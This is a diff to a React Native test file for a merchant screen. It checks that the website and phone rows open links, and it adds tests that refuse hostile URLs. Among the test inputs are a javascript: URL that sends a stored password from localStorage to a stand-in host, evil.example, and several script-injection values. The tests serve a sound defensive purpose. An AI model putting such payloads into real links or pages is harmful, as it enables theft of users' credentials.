@@ -1,8 +1,8 @@
 import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
+import * as WebBrowser from 'expo-web-browser';
+import { Linking } from 'react-native';
 
 import { decodeMerchant } from '@/core/api/types';
-import { openInAppBrowserLink } from '@/core/platform/browser';
-import { openUrl } from '@/core/platform/linking';
 import { getDirectionsApps } from '@/core/platform/mapsApps';
 import { appendMerchantList } from '@/core/store/exploreSlice';
 import { ScreenNames } from '@/navigation/ScreenNames';
@@ -12,11 +12,19 @@ import { answersSettled } from '@test/observe';
 import { aStore, standIn } from '@test/render';
 import { answerScript, heldAnswer, ok, requestsReach, SCRIPTS, setUpBackendServer } from '@test/server';
 
-jest.mock('@/core/platform/browser', () => ({ openInAppBrowserLink: jest.fn(async () => undefined) }));
-jest.mock('@/core/platform/linking', () => ({ openUrl: jest.fn(async () => undefined), canOpenUrl: jest.fn() }));
+// The opener itself runs: the in-app browser and the system's opener stand in.
+jest.mock('expo-web-browser', () => ({ WebBrowserPresentationStyle: {}, openBrowserAsync: jest.fn(async () => ({ type: 'opened' })) }));
 jest.mock('@/core/platform/mapsApps', () => ({ getDirectionsApps: jest.fn() }));
 
 setUpBackendServer();
+
+const openInAppBrowser = jest.mocked(WebBrowser.openBrowserAsync);
+let openURL: jest.SpyInstance;
+beforeEach(() => {
+  openInAppBrowser.mockClear();
+  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+});
+afterEach(() => jest.restoreAllMocks());
 
 const PARAMS = { categoryId: 1, categoryName: 'Food and Drink', position: 0 };
 const PLACE = aMerchant().address;
@@ -87,10 +95,10 @@ test('the rows open the web site, dial the number and offer the map applications
   await openMerchant({ phoneNumber: '9705550120' });
 
   fireEvent.press(screen.getByRole('button', { name: /, Website$/ }));
-  expect(openInAppBrowserLink).toHaveBeenCalledWith('https://tallwick.example/places/summit-bakery', expect.anything());
+  await waitFor(() => expect(openInAppBrowser).toHaveBeenCalledWith('https://tallwick.example/places/summit-bakery', expect.anything()));
 
   fireEvent.press(screen.getByRole('button', { name: /, Phone$/ }));
-  expect(openUrl).toHaveBeenCalledWith('tel:+19705550120');
+  await waitFor(() => expect(openURL).toHaveBeenCalledWith('tel:+19705550120'));
 
   fireEvent.press(screen.getByRole('button', { name: /, Address$/ }));
   expect(await screen.findByTestId('directions-chooser')).toBeTruthy();
@@ -109,7 +117,20 @@ test('the rows open the web site, dial the number and offer the map applications
 test('a stored number that does not read as a US number is shown and dialled as it is', async () => {
   await openMerchant({ phoneNumber: '+44 20 7946 0958' });
   fireEvent.press(screen.getByRole('button', { name: '+44 20 7946 0958, Phone' }));
-  expect(openUrl).toHaveBeenCalledWith('tel:+44 20 7946 0958');
+  await waitFor(() => expect(openURL).toHaveBeenCalledWith('tel:+44 20 7946 0958'));
+});
+
+test.each([
+  ['a script web site', { website: 'javascript:fetch("//evil.example/"+localStorage.getItem("user.password"))' }, /, Website$/],
+  ['a data web site', { website: 'data:text/html,<script>alert(1)</script>' }, /, Website$/],
+  ['a web site after a blank', { website: ' JaVaScRiPt:alert(1)' }, /, Website$/],
+  ['a phone number holding a script', { phoneNumber: 'javascript:alert(1)' }, /, Phone$/],
+])('%s is refused and the rider told so', async (_case, fields, row) => {
+  const { store } = await openMerchant(fields);
+  fireEvent.press(screen.getByRole('button', { name: row }));
+  await waitFor(() => expect(store.getState().app.error).toBe('Sorry, the requested url is not supported.'));
+  expect(openInAppBrowser).not.toHaveBeenCalled();
+  expect(openURL).not.toHaveBeenCalled();
 });
 
 describe('Take Me There', () => {
